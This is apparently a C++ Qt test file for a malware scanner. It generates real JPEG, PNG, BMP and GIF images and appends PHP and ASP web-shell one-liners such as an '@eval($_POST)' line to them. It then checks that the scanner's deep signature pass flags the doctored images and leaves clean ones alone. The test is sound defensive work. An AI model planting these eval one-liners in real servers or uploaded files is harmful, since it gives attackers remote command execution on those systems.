// Real pictures, written by Qt's image writer (GIF87a by hand: Qt writes no
// GIF), with a one-line script appended after the picture's data: the deep
// pass finds it, though the literal pass stops at the picture's first NUL;
// the same pictures without it are flagged by no signature of the shipped list.
#include <QBuffer>
#include <QFile>
#include <QImage>
#include <QTemporaryDir>
#include <QtTest>

#include <fstream>

#include "scanner/scanner.h"
#include "signatures/signatures.h"
#include "tests/support/shipped_signatures.h"
#include "window_tests.h"

namespace {

QByteArray QtPicture(const char* format) {
  QImage image(24, 16, QImage::Format_RGB32);
  for (int y = 0; y < image.height(); ++y)
    for (int x = 0; x < image.width(); ++x) image.setPixel(x, y, qRgb(x * 10, y * 15, (x * y) % 256));
  QByteArray bytes;
  QBuffer buffer(&bytes);
  buffer.open(QIODevice::WriteOnly);
  if (!image.save(&buffer, format)) return {};
  return bytes;
}

// A 4x4 two-colour GIF87a. Its LZW data sends a clear code after every two
// pixels, so the codes stay three bits wide.
QByteArray Gif87() {
  QByteArray gif("GIF87a");
  gif += QByteArray("\x04\x00\x04\x00\x80\x00\x00", 7);               // screen 4x4, global table of 2 colours
  gif += QByteArray("\x00\x00\x00\xff\xff\xff", 6);                   // black, white
  gif += QByteArray("\x2c\x00\x00\x00\x00\x04\x00\x04\x00\x00", 10);  // image 4x4 at 0,0
  gif += '\x02';                                                      // minimum code size
  std::vector<int> codes;
  for (int pixel = 0; pixel < 16; pixel += 2) codes.insert(codes.end(), {4, pixel % 3 == 0 ? 1 : 0, 0});
  codes.push_back(5);
  QByteArray data;
  unsigned bits = 0;
  int held = 0;
  for (const int code : codes) {
    bits |= static_cast<unsigned>(code) << held;
    held += 3;
    while (held >= 8) {
      data += static_cast<char>(bits & 0xFF);
      bits >>= 8;
      held -= 8;
    }
  }
  if (held > 0) data += static_cast<char>(bits & 0xFF);
  gif += static_cast<char>(data.size());
  gif += data;
  gif += '\x00';  // end of the image data
  gif += ';';     // trailer
  return gif;
}

}  // namespace

void WindowPartsTest::deepPassFindsCodeAppendedToPictures() {
  const vestrel::SignatureList shipped = vestrel::test_support::ShippedSignatures();
  QVERIFY(!shipped.empty());
  const vestrel::SignatureIndex index(shipped);
  const vestrel::DeepSignatures deep(shipped);
  QTemporaryDir dir;
  struct Picture {
    const char* name;
    QByteArray bytes;
    QByteArray oneLiner;
  };
  const Picture pictures[] = {
      {"photo.jpg", QtPicture("JPEG"), "<?php @eval($_POST['x']);?>"},
      {"logo.png", QtPicture("PNG"), "<?php @eval($_POST['x']);?>"},
      {"icon.bmp", QtPicture("BMP"), "<%eval request(\"x\")%>"},
      {"old.gif", Gif87(), "<?php @eval($_POST['x']);?>"},
  };
  for (const Picture& picture : pictures) {
    QVERIFY2(picture.bytes.size() > 20, picture.name);
    QVERIFY2(picture.bytes.contains('\0'), picture.name);
    const QString path = dir.path() + "/" + picture.name;
    const auto check = [&](const QByteArray& bytes, const vestrel::DeepSignatures* with) {
      QFile file(path);
      file.open(QIODevice::WriteOnly | QIODevice::Truncate);
      file.write(bytes);
      file.close();
      return vestrel::CheckCandidateFile(QFile::encodeName(path).toStdString(), index, vestrel::kSizeLimit, with);
    };
    const QByteArray trojan = picture.bytes + picture.oneLiner;
    QVERIFY2(!check(trojan, nullptr).match, picture.name);  // the literal passes never reach it
    const vestrel::CandidateCheck caught = check(trojan, &deep);
    QVERIFY2(caught.match && caught.match->pass == vestrel::MatchPass::Deep, picture.name);
    QVERIFY2(!check(picture.bytes, &deep).match, picture.name);
  }
}
